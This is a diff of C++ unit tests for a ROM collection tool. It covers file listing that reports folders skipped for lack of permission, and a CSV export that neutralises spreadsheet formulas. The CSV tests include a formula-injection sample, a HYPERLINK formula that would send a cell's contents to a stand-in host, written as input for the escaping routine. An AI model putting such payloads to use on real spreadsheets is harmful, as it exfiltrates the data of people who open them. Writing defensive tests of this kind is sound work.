@@ -96,12 +96,47 @@ TEST(CollectionFiles, TheDirectorysFilesFirstThenEachSubdirectoryDepthFirstEachP
     fs::create_directory_symlink(dir.Path("sub"), dir.Path("sublink")); // sub a second time
     fs::create_symlink(dir.Path("b.z64"), dir.Path("c-link.z64"));      // a link to a file is a file
 
-    EXPECT_EQ(core::ListCollectionFiles(dir.Path(""), false),
+    EXPECT_EQ(core::ListCollectionFiles(dir.Path(""), false).names,
               (std::vector<std::string>{"A.v64", "b.z64", "c-link.z64"}));
-    EXPECT_EQ(core::ListCollectionFiles(dir.Path(""), true),
-              (std::vector<std::string>{"A.v64", "b.z64", "c-link.z64", "Alpha/z.bin", "sub/x.z64",
-                                        "sub/deeper/y.z64"}));
-    EXPECT_TRUE(core::ListCollectionFiles(dir.Path("missing"), true).empty());
+    const core::CollectionFiles all = core::ListCollectionFiles(dir.Path(""), true);
+    EXPECT_EQ(all.names, (std::vector<std::string>{"A.v64", "b.z64", "c-link.z64", "Alpha/z.bin", "sub/x.z64",
+                                                   "sub/deeper/y.z64"}));
+    EXPECT_TRUE(all.skipped.empty()) << "a place listed once already is no folder skipped";
+    const core::CollectionFiles missing = core::ListCollectionFiles(dir.Path("missing"), true);
+    EXPECT_TRUE(missing.names.empty());
+    EXPECT_EQ(missing.skipped, (std::vector<core::SkippedFolder>{{"", core::FileCause::NotFound, ENOENT}}));
+}
+
+// Every folder whose files are left out is named with its cause, the rest
+// listed all the same: one the user may not open, at any depth, and the
+// directory itself. Root may open any, so the listing runs without that
+// power (in a child).
+TEST(CollectionFiles, EveryFolderThatCannotBeReadIsNamedAsSkipped)
+{
+    TempDir dir;
+    for (const char* name : {"a.z64", "open/b.z64", "open/locked/c.z64", "locked/d.z64", "locked/under/e.z64"}) {
+        fs::create_directories(fs::path(dir.Path(name)).parent_path());
+        dir.Write(name, "bytes");
+    }
+    for (const char* locked : {"open/locked", "locked"})
+        ASSERT_EQ(::chmod(dir.Path(locked).c_str(), 0), 0);
+    const auto check = [&] {
+        const core::CollectionFiles all = core::ListCollectionFiles(dir.Path(""), true);
+        const core::CollectionFiles top = core::ListCollectionFiles(dir.Path("locked"), false);
+        const core::CollectionFiles flat = core::ListCollectionFiles(dir.Path(""), false);
+        const bool right = all.names == std::vector<std::string>{"a.z64", "open/b.z64"}
+            && all.skipped == std::vector<core::SkippedFolder>{{"locked", core::FileCause::AccessDenied, EACCES},
+                                                               {"open/locked", core::FileCause::AccessDenied, EACCES}}
+            && top.names.empty() && top.skipped == std::vector<core::SkippedFolder>{{"", core::FileCause::AccessDenied, EACCES}}
+            && flat.skipped.empty();
+        return right ? 0 : 1;
+    };
+    const int result = ::geteuid() != 0 ? check() : testusers::WithoutCapability(CAP_DAC_OVERRIDE, [&] {
+        return testusers::DropCapability(CAP_DAC_READ_SEARCH) ? check() : 2;
+    });
+    for (const char* locked : {"open/locked", "locked"})
+        ::chmod(dir.Path(locked).c_str(), 0755);
+    EXPECT_EQ(result, 0);
 }
 
 TEST(CollectionScan, EveryKindOfFileGetsItsRow)
@@ -294,8 +329,25 @@ TEST(Csv, ACellThatWouldBreakTheRecordIsQuoted)
         {{"say \"hi\""}, "\"say \"\"hi\"\"\""},
         {{"two\nlines", "cr\rhere"}, "\"two\nlines\",\"cr\rhere\""},
         {{"\"", ","}, "\"\"\"\",\",\""},
-        {{"—", "\xff\xfe name"}, "—,\xff\xfe name"}, // bytes pass through as they are
+        {{"a; b"}, "\"a; b\""}, // parted there by some spreadsheets
+        {{"—", "日本"}, "—,日本"},
         {{}, ""},
+    };
+    for (const auto& [cells, record] : cases)
+        EXPECT_EQ(core::CsvRecord(cells), record);
+}
+
+// What a spreadsheet would take for a formula is text, and the file is
+// UTF-8 whatever a name's bytes: both as the JSON and OWASP have it.
+TEST(Csv, NoCellIsAFormulaAndTheTextIsUtf8)
+{
+    const std::pair<std::vector<std::string>, std::string> cases[] = {
+        {{"=HYPERLINK(\"http://x/\"&M2)"}, "\"'=HYPERLINK(\"\"http://x/\"\"&M2)\""},
+        {{"+1", "-1.z64", "@SUM(A1)"}, "'+1,'-1.z64,'@SUM(A1)"},
+        {{"\tcmd", "\rcmd"}, "'\tcmd,\"'\rcmd\""},
+        {{"a=b", " =1", "'quoted"}, "a=b, =1,'quoted"}, // only a first character counts
+        {{"caf\xe9.z64", "\xff\xfe name"}, "caf\xEF\xBF\xBD.z64,\xEF\xBF\xBD\xEF\xBF\xBD name"},
+        {{"\xe9=x", "=\xe9"}, "\xEF\xBF\xBD=x,'=\xEF\xBF\xBD"},
     };
     for (const auto& [cells, record] : cases)
         EXPECT_EQ(core::CsvRecord(cells), record);
@@ -306,7 +358,7 @@ TEST(Csv, AnExportIsWrittenWholeInPlaceOfAnEarlierOne)
     TempDir dir;
     const std::string path = dir.Write("table.csv", "an earlier export");
     core::WriteCsvFile(path, {{"File", "Status"}, {"a,b.z64", "bad dump"}});
-    EXPECT_EQ(TempDir::Read(path), "File,Status\r\n\"a,b.z64\",bad dump\r\n");
+    EXPECT_EQ(testkit::ReadFile(path), "File,Status\r\n\"a,b.z64\",bad dump\r\n");
 
     try {
         core::WriteCsvFile(dir.Path("nowhere/table.csv"), {{"x"}});
